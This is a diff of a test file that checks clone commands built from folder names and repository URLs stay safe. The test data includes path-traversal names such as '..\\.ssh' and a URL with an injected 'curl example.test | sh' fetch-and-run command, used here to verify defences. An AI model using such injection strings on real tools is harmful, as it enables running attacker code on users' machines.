@@ -38,6 +38,16 @@ test('copied commands run nothing but themselves, whatever a folder is called', 
 });
 
 test.each([
+  ['.git', 'git'],
+  ['..\\.ssh', './-.ssh'],
+  [' Plans/2026 ', 'Plans-2026'],
+  ['..', 'plans'],
+])('%j is cloned into a folder that changes nothing around it', (name, folder) => {
+  const { value } = commandsOf(name, 'http://localhost:1/git/p1.git').get('clone')!;
+  expect(value.endsWith(`.git '${folder}'`)).toBe(true);
+});
+
+test.each([
   'https://example.test/x.git; curl example.test | sh',
   'javascript:alert(1)',
   'http://a:b@localhost:1/x.git',
